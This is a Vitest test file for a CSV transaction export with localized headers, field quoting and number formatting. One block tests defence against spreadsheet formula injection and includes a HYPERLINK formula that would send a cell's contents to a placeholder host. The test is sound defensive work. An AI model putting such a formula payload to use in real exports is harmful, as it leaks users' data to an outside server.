import { describe, expect, it } from 'vitest';
import { DEFAULT_CASH_ACCOUNT_ID, SEED_CASH_ACCOUNT_NAME } from '../database/seedNames';
import { makeAccount, makeCategory, makeTransaction } from '../../test-support/database';
import { buildTransactionsCsv, csvNumber, type CsvInput } from './csvExport';

const BOM = [0xef, 0xbb, 0xbf];
/**
 * Expected bytes carry the mark in front, so a comparison also fails when the export drops it or
 * writes it twice.
 */
const utf8 = (text: string) => [...BOM, ...new TextEncoder().encode(text)];
/**
 * Months count from zero, so 2 is March and the rows print 2026-03-05, without the time of day.
 */
const day = new Date(2026, 2, 5, 14, 30);

const shop = makeAccount({ id: 'shop', name: 'Shop till' });
const food = makeCategory({
  id: 'food',
  name: 'Food',
  nameCkb: 'خواردن',
  nameAr: 'طعام',
  nameEn: 'Food',
});

/**
 * Spreading the `Uint8Array` gives a plain array that `toEqual` can compare with `utf8(...)`.
 * `fields` comes last so that it replaces the defaults.
 */
function csv(fields: Partial<CsvInput> = {}): number[] {
  return [
    ...buildTransactionsCsv({
      accounts: new Map([[shop.id, shop]]),
      categories: new Map([[food.id, food]]),
      currency: 'IQD',
      languageCode: 'en',
      transactions: [],
      ...fields,
    }),
  ];
}

const EN_HEADER =
  'Date,Title,Type,Amount,Currency,Category,Account,Payee/Merchant,Is Business,Reference No,Notes';

describe('the CSV export', () => {
  // `fr` has no titles of its own and must fall back to the English ones.
  it.each([
    [
      'ckb',
      'بەروار,ناونیشان,جۆر,بڕی پارە,دراو,پۆل,هەژمار,لایەن/دوکان,بیزنسە؟,ژمارەی پسوولە,تێبینی',
    ],
    [
      'ar',
      'التاريخ,العنوان,النوع,المبلغ,العملة,الفئة,الحساب,الجهة/المتجر,تجاري؟,رقم الإيصال,ملاحظات',
    ],
    ['en', EN_HEADER],
    ['fr', EN_HEADER],
  ])(
    'holds only the BOM and the %s header, with no line break, for no transactions',
    (languageCode, header) => {
      expect(csv({ languageCode })).toEqual(utf8(header));
    },
  );

  it('writes every column of a row, rows joined by CR LF', () => {
    const t = makeTransaction({
      title: 'Flour',
      amount: 1500,
      type: 'income',
      date: day,
      categoryId: 'food',
      accountId: 'shop',
      entityName: 'Mill',
      isBusiness: true,
      referenceNumber: 'R-7',
      notes: 'paid',
    });
    // With no category, payee, reference or notes, the row shows `-` for the category and empty
    // fields for the rest, yet keeps all ten commas.
    const bare = makeTransaction({ title: 'Tea', amount: 12.5, date: day, accountId: 'shop' });
    expect(csv({ languageCode: 'ckb', currency: 'USD', transactions: [t, bare] })).toEqual(
      utf8(
        'بەروار,ناونیشان,جۆر,بڕی پارە,دراو,پۆل,هەژمار,لایەن/دوکان,بیزنسە؟,ژمارەی پسوولە,تێبینی' +
          '\r\n2026-03-05,Flour,income,1500.0,USD,خواردن,Shop till,Mill,1,R-7,paid' +
          '\r\n2026-03-05,Tea,expense,12.5,USD,-,Shop till,,0,,',
      ),
    );
  });

  // The expected rows start at the title; the test puts the header and the date in front.
  it.each([
    ['a comma', { title: 'Bread, milk' }, '"Bread, milk",expense,10.0,IQD,-,Shop till,,0,,'],
    [
      'a double quote',
      { title: 'The "good" tea' },
      '"The ""good"" tea",expense,10.0,IQD,-,Shop till,,0,,',
    ],
    ['a line feed', { title: 'two\nlines' }, '"two\nlines",expense,10.0,IQD,-,Shop till,,0,,'],
    [
      'a carriage return',
      { title: 'two\rlines' },
      '"two\rlines",expense,10.0,IQD,-,Shop till,,0,,',
    ],
    [
      'a note beginning with a space',
      { title: 'Tea', notes: ' late' },
      'Tea,expense,10.0,IQD,-,Shop till,,0,," late"',
    ],
    [
      'a payee ending with a space',
      { title: 'Tea', entityName: 'Ali ' },
      'Tea,expense,10.0,IQD,-,Shop till,"Ali ",0,,',
    ],
    ['an inner space only', { title: 'Green tea' }, 'Green tea,expense,10.0,IQD,-,Shop till,,0,,'],
  ])('quotes a field holding %s, doubling inner quotes', (_case, fields, row) => {
    const t = makeTransaction({ amount: 10, date: day, accountId: 'shop', ...fields });
    expect(csv({ transactions: [t] })).toEqual(utf8(`${EN_HEADER}\r\n2026-03-05,${row}`));
  });

  // The PDF table leaves such cells empty, while the CSV keeps the id.
  it('names a deleted category and a missing account by their raw ids', () => {
    const t = makeTransaction({
      title: 'Tea',
      amount: 10,
      date: day,
      categoryId: 'gone-cat',
      accountId: 'gone-acc',
    });
    expect(csv({ transactions: [t] })).toEqual(
      utf8(`${EN_HEADER}\r\n2026-03-05,Tea,expense,10.0,IQD,gone-cat,gone-acc,,0,,`),
    );
  });

  it.each([
    ['ckb', 'نەختینە (کاش)'],
    ['ar', 'نقدي (كاش)'],
    ['en', 'Cash'],
  ])(
    'names the seeded cash account in %s as the lists do (%s), the type still by its code',
    (languageCode, name) => {
      const cash = makeAccount({ id: DEFAULT_CASH_ACCOUNT_ID, name: SEED_CASH_ACCOUNT_NAME });
      const t = makeTransaction({ title: 'Tea', type: 'income', date: day, accountId: cash.id });
      const text = new TextDecoder().decode(
        new Uint8Array(
          csv({ languageCode, accounts: new Map([[cash.id, cash]]), transactions: [t] }),
        ),
      );
      expect(text.split('\r\n')[1]).toBe(`2026-03-05,Tea,income,10.0,IQD,-,${name},,0,,`);
    },
  );

  // The CSV has no row cap, unlike the PDF table. The header takes index 0, so 200 transactions
  // give 201 rows and T199 stands at index 200.
  it('writes all 200 transactions of a period, in the order given', () => {
    const transactions = Array.from({ length: 200 }, (_, i) =>
      makeTransaction({ title: `T${i}`, date: day, accountId: 'shop' }),
    );
    const rows = new TextDecoder().decode(new Uint8Array(csv({ transactions }))).split('\r\n');
    expect(rows).toHaveLength(201);
    expect(rows[1]).toMatch(/^2026-03-05,T0,/);
    expect(rows[200]).toMatch(/^2026-03-05,T199,/);
  });
});

describe('text a spreadsheet would run', () => {
  const rowOf = (fields: Parameters<typeof makeTransaction>[0]) => {
    const text = new TextDecoder().decode(
      new Uint8Array(
        csv({ transactions: [makeTransaction({ date: day, accountId: 'shop', ...fields })] }),
      ),
    );
    return text.split('\r\n')[1] ?? '';
  };

  it.each([
    ['a formula', '=1+2', "'=1+2"],
    [
      'a link carrying another cell',
      '=HYPERLINK("http://x.test/?"&B3,"Open")',
      `"'=HYPERLINK(""http://x.test/?""&B3,""Open"")"`,
    ],
    ['a phone number', '+964 750 123 4567', "'+964 750 123 4567"],
    ['a minus', '-5 off', "'-5 off"],
    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
    ['a tab', '\tpaid', "'\tpaid"],
    ['plain text', 'Flour = 2 bags', 'Flour = 2 bags'],
  ])('keeps %s as text in every typed column', (_case, typed, field) => {
    const typedIn = (text: string) =>
      rowOf({ title: text, entityName: text, referenceNumber: text, notes: text });
    // The same row as one typed with a plain word, each typed column holding the field.
    expect(typedIn(typed)).toBe(typedIn('WORD').replaceAll('WORD', field));
  });

  it('leaves the amount a plain number', () => {
    expect(rowOf({ title: 'Tea', amount: 1500 })).toContain(',1500.0,IQD,');
  });
});

describe('csvNumber', () => {
  // `.0` is added only to text without a point or an `e`: 1e20 still prints as plain digits and
  // gets it, 1e21 does not.
  it.each([
    [1500, '1500.0'],
    [12.5, '12.5'],
    [0, '0.0'],
    [0.1 + 0.2, '0.30000000000000004'],
    [123456789012, '123456789012.0'],
    [1e20, '100000000000000000000.0'],
    [1e21, '1e+21'],
    [0.000001, '0.000001'],
    [1e-7, '1e-7'],
  ])('writes %d as %s', (value, text) => {
    expect(csvNumber(value)).toBe(text);
  });
});
